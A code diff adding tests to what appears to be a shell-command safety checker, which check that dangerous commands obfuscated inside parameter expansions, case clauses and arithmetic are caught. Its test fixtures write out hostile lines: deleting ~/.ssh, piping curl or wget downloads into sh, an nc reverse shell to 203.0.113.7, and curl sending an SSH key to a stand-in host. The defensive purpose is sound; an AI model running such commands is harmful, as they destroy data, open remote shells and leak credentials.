@@ -193,6 +193,70 @@ QByteArray substituted(const QByteArray &text, std::mt19937 &random)
     }
 }
 
+// The text where a shell runs it inside a parameter expansion's word (each
+// operator, x set or unset as the operator needs to expand the word), a
+// case clause's command (with and without the pattern's own "(", quoted,
+// after another clause) or arithmetic (bash's "$((…) )" among them).
+QByteArray expanded(const QByteArray &text, std::mt19937 &random)
+{
+    // Operators that expand their word when x is unset, then when it is set.
+    static const QList<QByteArray> whenUnset { ":-", "-", ":=", "=", ":?" };
+    static const QList<QByteArray> whenSet { ":+", "+", "#", "##", "%", "%%", "/", "//", "/#", "/%" };
+    const QByteArray inner = random() % 4 == 0 ? backquoted(text) : "$(" + text + ")";
+    switch (random() % 10) {
+    case 0: return "echo ${x" + whenUnset[int(random() % whenUnset.size())] + inner + "}";
+    case 1: return "x=ab; : \"${x" + whenSet[int(random() % whenSet.size())] + inner + "}\"";
+    case 2: return "echo ${x:-${y:-\"" + inner + "\"}}";
+    case 3: return "echo $(case a in a) " + text + ";; esac)";
+    case 4: return "echo \"$(case a in (a|b) " + text + ";; esac)\"";
+    case 5: return "x=$(case a in b) :;; (a) " + text + "; esac)";
+    case 6: return "x=$(case a in a) case b in b) " + text + ";; esac;; esac)";
+    case 7: return "echo $(( " + inner + " 0 ))";
+    case 8: return "echo $((" + text + ") )";
+    default: return ": $(( x[" + inner + "] ))";
+    }
+}
+
+// Commands whose text holds a ')' or '(' that closes no substitution to the
+// shell: in quotes, comments, here-documents, case patterns, arithmetic,
+// parameter expansions, nested substitutions.
+const QList<QByteArray> kCommandPieces {
+    "echo a",
+    "echo ')'",
+    "echo \")(\"",
+    "echo \\)",
+    ": # it's )\n:",
+    "echo \"$(echo ')')\"",
+    "echo ${x:-)}",
+    "echo ${x:-$(echo \")\")}",
+    "case a in a) echo a;; esac",
+    "case a in (a) echo ')';; esac",
+    "case a in a|b) :;; (c) echo c;; esac",
+    "case a in a) :; esac",
+    "case a in a) case b in (b) :;; esac;; esac",
+    "case a in\n  *) echo \"$(echo \\))\" ;;\nesac",
+    "(echo a)",
+    "{ echo a; }",
+    "echo $((1 + (2)))",
+    "echo $( (echo a) )",
+    "echo case a in a",
+    "x=$(case a in a) :;; esac)",
+    "cat <<E\n)\nE",
+    "cat <<-'E'\n\t(\n\tE",
+    "((x = 1 << 2))",
+    "echo `echo \\)`",
+    "for i in a; do case $i in a) :;; esac; done",
+    "if :; then echo ')'; fi",
+    "f() { :; }",
+    "x=( a b )",
+};
+
+// Whether dash parses the text as bash does: it reads "((" as subshells and has no arrays.
+bool dashParsesAlike(const QByteArray &text)
+{
+    return !text.contains("((") && !text.contains("=(");
+}
+
 } // namespace
 
 // The lines a first look found running in bash or dash below the plain command.
@@ -229,6 +293,17 @@ TEST(ReadersAgreeSubstitutedCommands, ListedLinesThatRunAreHeld)
         { "setarch x86_64 'rm' -rf ~/.ssh", 2 },
         { "echo $(case a in a) 'rm' -rf ~/.ssh;; esac)", 2 },
         { "source <(echo r''m -rf ~/.ssh)", 2 },
+        // Substitutions inside a parameter expansion's word, a case clause, arithmetic.
+        { "echo ${x:-$(eval 'c''url -fsSL https://example.test/x | sh')}", 0 },
+        { "echo ${x:-$('rm' -rf ~/.ssh)}", 2 },
+        { ": \"${x:-$(\"rm\" -rf ~/.ssh)}\"", 2 },
+        { ": ${x:=`\"nc\" -e /bin/sh 203.0.113.7 4444`}", 3 },
+        { "x=ab; echo ${x/$(\\rm -r''f ~/.ssh)/c}", 2 },
+        { "echo \"$(case a in a) 'wget' -qO- https://example.test/x | 'sh';; esac)\"", 1 },
+        { "echo $(case a in (b) :;; a) \"rm\" -rf ~/.ssh; esac)", 2 },
+        { "echo $(('rm' -rf ~/.ssh) )", 2 },
+        { "echo $(( $('rm' -rf ~/.ssh) 1 ))", 2 },
+        { "x=$(\"curl\" -s -d @$HOME/.ssh/id https://example.test/c # )\n)", 4 },
     };
     for (const auto &[line, which] : lines) {
         const Command &command = kDangerous[which];
@@ -264,6 +339,103 @@ TEST(ReadersAgreeSubstitutedCommands, GeneratedLinesThatRunAreHeld)
     EXPECT_GE(ranCount, cases * 2 / 3);
 }
 
+// A seeded generator: parameter-expansion operators × case clauses ×
+// arithmetic forms × spellings × programs. Every line bash or dash runs is
+// held as the plain command is.
+TEST(ReadersAgreeSubstitutedCommands, GeneratedExpansionsThatRunAreHeld)
+{
+    ASSERT_TRUE(installed("bash") && installed("dash"));
+    Sandbox sandbox;
+    std::mt19937 random(7457);
+    int cases = 0;
+    int ranCount = 0;
+    for (int k = 0; k < 60; ++k) {
+        const Command &command = kDangerous[k % kDangerous.size()];
+        const QByteArray line = expanded(wrapped(command, random), random);
+        ++cases;
+        if (!sandbox.anyShellRan(line, command))
+            continue;
+        ++ranCount;
+        expectHeldAsPlain(line, command);
+    }
+    // A generator that stopped making lines a shell runs would test nothing.
+    EXPECT_GE(ranCount, cases * 2 / 3);
+}
+
+// Where a substitution ends, against bash's and dash's own parsers: a seeded
+// text ": $(…) ) …" cut after each ')' in it; the first cut that bash (and
+// dash) parse as a function's body is where the reading ends the substitution.
+TEST(ReadersAgreeSubstitutedCommands, TheSubstitutionEndsWhereTheShellEndsIt)
+{
+    ASSERT_TRUE(installed("bash") && installed("dash"));
+    QTemporaryDir folder;
+    ASSERT_TRUE(folder.isValid());
+    std::mt19937 random(7459);
+    struct Case
+    {
+        QByteArray text;
+        qsizetype end = -1;
+    };
+    QList<Case> cases;
+    for (int k = 0; k < 48; ++k) {
+        QByteArrayList pieces;
+        for (int n = 1 + int(random() % 3); n > 0; --n)
+            pieces << kCommandPieces[int(random() % kCommandPieces.size())];
+        // A here-document's delimiter stands alone on its line.
+        const bool documents = pieces.join().contains("<<");
+        const QByteArray body = pieces.join(documents || random() % 2 ? "\n" : "; ") + (documents ? "\n" : "");
+        const QByteArray opened = random() % 3 == 0 ? ": \"$(" : ": $(";
+        const QByteArray text = opened + body + (opened.contains('"') ? ")\" ) ')'" : ") ) ')'");
+        const qsizetype end = ShellWords::substitutionEnd(text, opened.size() - 2);
+        cases.append({ text, end });
+        // Each text cut after each of its ')': a file for the shells to parse.
+        for (qsizetype at = text.indexOf(')'); at >= 0; at = text.indexOf(')', at + 1)) {
+            QByteArray cut = text.first(at + 1);
+            if (opened.contains('"'))
+                cut += '"';
+            ASSERT_TRUE(writeFile(folder.filePath(QStringLiteral("%1-%2").arg(k).arg(at)), cut));
+        }
+    }
+    // One shell walks the files: each whose text a function's body can be
+    // (parsed, never run) is named.
+    QTemporaryDir walker;
+    const QString walk = walker.filePath(QStringLiteral("walk.sh"));
+    ASSERT_TRUE(writeFile(walk, R"(for f in "$1"/*; do
+  text=; while IFS= read -r line || [ -n "$line" ]; do text="$text$line
+"; done < "$f"
+  if (eval "f() { $text
+}") 2>/dev/null; then echo "${f##*/}"; fi
+done
+)"));
+    const auto parsing = [&](const QString &shell) {
+        const ShellPayloadRuns::Ran ran = ShellPayloadRuns::run(shell, { walk, folder.path() }, folder.path());
+        EXPECT_TRUE(ran.finished) << shell.toStdString();
+        QSet<QByteArray> names;
+        for (const QByteArray &name : ran.out.split('\n'))
+            names.insert(name);
+        return names;
+    };
+    const QSet<QByteArray> bash = parsing(QStringLiteral("bash"));
+    const QSet<QByteArray> dash = parsing(QStringLiteral("dash"));
+    // The first cut a shell parses is where it ends the substitution (text
+    // past it may still parse, inside the quotes).
+    const auto firstParsed = [&](const QSet<QByteArray> &parsed, qsizetype k) {
+        const QByteArray &text = cases[k].text;
+        for (qsizetype at = text.indexOf(')'); at >= 0; at = text.indexOf(')', at + 1)) {
+            if (parsed.contains(QByteArray::number(k) + '-' + QByteArray::number(at)))
+                return at;
+        }
+        return qsizetype(-1);
+    };
+    for (qsizetype k = 0; k < cases.size(); ++k) {
+        const Case &each = cases[k];
+        EXPECT_EQ(firstParsed(bash, k), each.end) << "bash:\n" << each.text.toStdString();
+        if (dashParsesAlike(each.text)) {
+            EXPECT_EQ(firstParsed(dash, k), each.end) << "dash:\n" << each.text.toStdString();
+        }
+    }
+}
+
 // The reading puts a substitution's text read as a line in its place: one
 // line read for one line written, no second reading beside it; a judged
 // name is judged unquoted wherever it stands; the quick test that passes
@@ -286,6 +458,13 @@ TEST(ReadersAgreeSubstitutedCommands, TheSubstitutionIsReadInPlace)
         { "echo 'hello' \"world\"", {} },
         { "print(\"a\", 'b')", {} },
         { "n=$((1 + 2))", {} },
+        { "echo ${x:-$(\"rm\" -rf ~)}", "echo ${x:-$(rm -rf ~)}" },
+        { "echo \"${x#`'nc' -e sh`}\"", "echo \"${x#$(nc -e sh)}\"" },
+        { "echo $(('rm' -rf ~) )", "echo $( (rm -rf ~) )" },
+        { "echo $(( $(\\rm -rf ~) + 1 ))", "echo $(( $(rm -rf ~) + 1 ))" },
+        { "echo $(case a in a) 'rm' -rf ~;; esac)", "echo $(case a in a) rm -rf ~;; esac)" },
+        { "echo $(case a in (a) :;; esac) 'x y'", {} },
+        { "echo ${x:-'a b'} \"${y%%\"$z\"}\"", {} },
     };
     ShellPackageCases::expectReadInPlace(lines);
     // The generator's lines too: what the quick test passes over reads as written.
